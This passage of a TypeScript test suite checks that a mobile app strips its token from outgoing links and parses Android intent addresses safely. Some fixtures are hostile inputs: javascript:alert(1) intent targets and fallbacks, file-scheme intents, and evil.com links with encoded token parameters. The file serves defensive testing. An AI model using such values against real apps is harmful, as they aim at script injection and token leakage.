    ["https://x.ru/a?token=abc&token=T0k3n", "https://x.ru/a?token=abc"],
    ["https://x.ru/a?csrf_token=abc&tokens=1", "https://x.ru/a?csrf_token=abc&tokens=1"],
    ["tel:+79001234567", "tel:+79001234567"],
    // A share link with the page's own address in it, once or twice escaped.
    [
      `https://vk.example/share?url=${encodeURIComponent(`${svc}/offer?id=5&token=${T}`)}&title=x`,
      `https://vk.example/share?url=${encodeURIComponent(`${svc}/offer?id=5`)}&title=x`,
    ],
    [
      `https://r.example/?to=${encodeURIComponent(
        `https://vk.example/share?url=${encodeURIComponent(`${svc}/offer?token=${T}`)}`,
      )}`,
      `https://r.example/?to=${encodeURIComponent(
        `https://vk.example/share?url=${encodeURIComponent(`${svc}/offer`)}`,
      )}`,
    ],
    // A message with the address in its text; a raw address as a value.
    [
      `sms:+79001234567?body=${encodeURIComponent(`Скидка ${svc}/offer?token=${T} до пятницы`)}`,
      `sms:+79001234567?body=${encodeURIComponent(`Скидка ${svc}/offer до пятницы`)}`,
    ],
    [
      `whatsapp://send?text=Look+${svc}/offer?token=${T}`,
      `whatsapp://send?text=${encodeURIComponent(`Look ${svc}/offer`)}`,
    ],
  ])("%s goes out as %s", (url, expected) => {
    expect(withoutToken(url, T)).toBe(expected);
  });

  test.each([
    [`https://x.ru/a?id=5&token=${REAL_TOKEN}`, "https://x.ru/a?id=5"],
    [
      `https://vk.example/share?url=${encodeURIComponent(`${svc}/offer?token=${REAL_TOKEN}`)}`,
      `https://vk.example/share?url=${encodeURIComponent(`${svc}/offer`)}`,
    ],
  ])("with a token of a real length, %s goes out as %s", (url, expected) => {
    expect(withoutToken(url, REAL_TOKEN)).toBe(expected);
  });

  test.each([null, undefined, "", "null"])("with no token held (%p) nothing changes", (token) => {
    const url = "https://x.ru/a?token=null&token=&b=1";
    expect(withoutToken(url, token)).toBe(url);
  });

  test.each([
    [`Скидка 10%: ${svc}/offer?id=5&token=${T}`, `Скидка 10%: ${svc}/offer?id=5`],
    [`Смотрите ${svc}/offer?token=${T}.`, `Смотрите ${svc}/offer.`],
    [`(${svc}/a?token=${T}), и ${svc}/b?x=1&token=${T}!`, `(${svc}/a), и ${svc}/b?x=1!`],
    ["Привет, мир", "Привет, мир"],
    [`${svc}/a?token=abc`, `${svc}/a?token=abc`],
  ])("the text %p is shared as %p", (text, expected) => {
    expect(textWithoutToken(text, T)).toBe(expected);
  });
});

describe("intent addresses", () => {
  const intent = (target: string | null, fallback: string | null = null) => ({ target, fallback });

  test.each<[string, object | null]>([
    [
      "intent://scan/#Intent;scheme=zxing;package=com.google.zxing.client.android;end",
      intent("zxing://scan/"),
    ],
    [
      "intent://maps/place?q=1#Intent;scheme=geo;S.browser_fallback_url=https%3A%2F%2Fmaps.example%2F%3Fq%3D1;end",
      intent("geo://maps/place?q=1", "https://maps.example/?q=1"),
    ],
    ["intent:+79001234567#Intent;scheme=tel;end", intent("tel:+79001234567")],
    ["INTENT://x/#Intent;scheme=Market;end", intent("market://x/")],
    // The last "#" starts the items; "end" may be followed by more, as Android reads it.
    ["intent://a/#b#Intent;scheme=x-app;end", intent("x-app://a/#b")],
    ["intent://a/#Intent;scheme=x-app;end;", intent("x-app://a/")],
    [
      "intent://a/#Intent;action=android.intent.action.VIEW;category=c;scheme=x;end",
      intent("x://a/"),
    ],
    // Missing parts: no scheme, nothing to open, a bad fallback.
    ["intent://a/#Intent;package=ru.bank.app;end", intent(null)],
    [
      "intent:#Intent;scheme=tel;S.browser_fallback_url=https%3A%2F%2Fx.ru%2F;end",
      intent(null, "https://x.ru/"),
    ],
    [
      "intent://a/#Intent;scheme=x;S.browser_fallback_url=https%3A%2F%2Fx.ru%2F%E0%A4;end",
      intent("x://a/"),
    ],
    ["intent://a/#Intent;scheme=x;S.browser_fallback_url=;end", intent("x://a/")],
    // Schemes that never open: nothing to open, the fallback still counts.
    ["intent://alert(1)#Intent;scheme=javascript;end", intent(null)],
    ["intent://a/#Intent;scheme=intent;end", intent(null)],
    [
      "intent:///sdcard/x.html#Intent;scheme=file;S.browser_fallback_url=https%3A%2F%2Fx.ru%2F;end",
      intent(null, "https://x.ru/"),
    ],
    ["intent://a/#Intent;scheme=a%20b;end", intent(null)],
    ["intent://a/#Intent;scheme=%E0%A4;end", intent(null)],
    // Malformed: not read at all.
    ["intent://a/#Intent;scheme=x", null],
    ["intent://a/#Intent;scheme=x;", null],
    ["intent://a/#intent;scheme=x;end", null],
    ["intent://a/", null],
    ["intent://a/#Intent;scheme=x;end#more", null],
    ["https://x.ru/#Intent;scheme=x;end", null],
    [`intent://a/?q=${"a".repeat(MAX_URL_LENGTH)}#Intent;scheme=x;end`, null],
  ])("%s reads as %j", (url, expected) => {
    expect(parseIntent(url)).toEqual(expected);
  });
});

describe("launchPlan", () => {
  const T = "T";
  const plan = (url: string) => launchPlan(url, SERVICE, T);
  const CALLS = "Нет приложения для звонков";
  const MAIL = "Нет приложения для почты";
  const MESSAGES = "Нет приложения для сообщений";
  const WEB = "Не удалось открыть ссылку";
  const NO_APP = "Нет приложения, чтобы открыть ссылку";

  test.each<[string, string[], string]>([
    ["tel:+7%20900%20123", ["tel:+7900123"], CALLS],
    ["mailto:a@b.ru?subject=%D0%9F%20x", ["mailto:a@b.ru?subject=%D0%9F%20x"], MAIL],
    ["sms:+79001234567?body=hi", ["sms:+79001234567?body=hi"], MESSAGES],
    ["whatsapp://send?text=hi", ["whatsapp://send?text=hi"], NO_APP],
    ["https://evil.com/?target=blank", ["https://evil.com/?target=blank"], WEB],
    // Not valid UTF-8 once decoded: nothing opens, and the line says so.
    ["tel:%", [], CALLS],
    // Without the app's token, also where only the decoding makes it a parameter.
    ["https://evil.com/?target=blank&token=T", ["https://evil.com/?target=blank"], WEB],
    ["https://evil.com/?target=blank&a=1%26token%3DT", ["https://evil.com/?target=blank&a=1"], WEB],
    [
      "mailto:a@b.ru?body=https%3A%2F%2Fsvc.example.ru%2Fa%3Ftoken%3DT",
      ["mailto:a@b.ru?body=https%3A%2F%2Fsvc.example.ru%2Fa"],
      MAIL,
    ],
    // An intent's target, else its https fallback outside the app.
    [
      "intent://scan/#Intent;scheme=zxing;S.browser_fallback_url=https%3A%2F%2Fzxing.example%2Fapp;end",
      ["zxing://scan/", "https://zxing.example/app"],
      NO_APP,
    ],
    ["intent:+7%20900#Intent;scheme=tel;end", ["tel:+7900"], CALLS],
    [
      "intent://a/#Intent;package=ru.bank;S.browser_fallback_url=https%3A%2F%2Fbank.example%2F;end",
      ["https://bank.example/"],
      NO_APP,
    ],
    [
      "intent://a/#Intent;scheme=x;S.browser_fallback_url=http%3A%2F%2Fbank.example%2F;end",
      ["x://a/"],
      NO_APP,
    ],
    [
      "intent://a/#Intent;scheme=x;S.browser_fallback_url=https%3A%2F%2Fsvc.example.ru%2Fa;end",
      ["x://a/"],
      NO_APP,
    ],
    [
      "intent://a/#Intent;scheme=x;S.browser_fallback_url=https%3A%2F%2Fm.svc.example.ru%2F;end",
      ["x://a/"],
      NO_APP,
    ],
    ["intent://a/#Intent;scheme=x;S.browser_fallback_url=bank.example;end", ["x://a/"], NO_APP],
    [
      "intent://a/#Intent;scheme=x;S.browser_fallback_url=javascript%3Aalert(1);end",
      ["x://a/"],
      NO_APP,
    ],
    // A web target is a page outside the app, unless it is the service's.
    [
      "intent://maps.example/p#Intent;scheme=https;package=com.maps;end",
      ["https://maps.example/p"],
      WEB,
    ],
    ["intent://svc.example.ru/a?token=T#Intent;scheme=https;end", [], WEB],
    [
      "intent://x.ru/?token=T#Intent;scheme=https;S.browser_fallback_url=https%3A%2F%2Fy.ru%2F%3Ftoken%3DT;end",
      ["https://x.ru/", "https://y.ru/"],
      WEB,
    ],
    ["intent://a/#Intent;scheme=x", [], NO_APP],
    ["intent://a/#Intent;scheme=javascript;end", [], NO_APP],
  ])("%s: %j, else %p", (url, urls, failureText) => {
    expect(plan(url)).toEqual({ urls, failureText });
  });
});
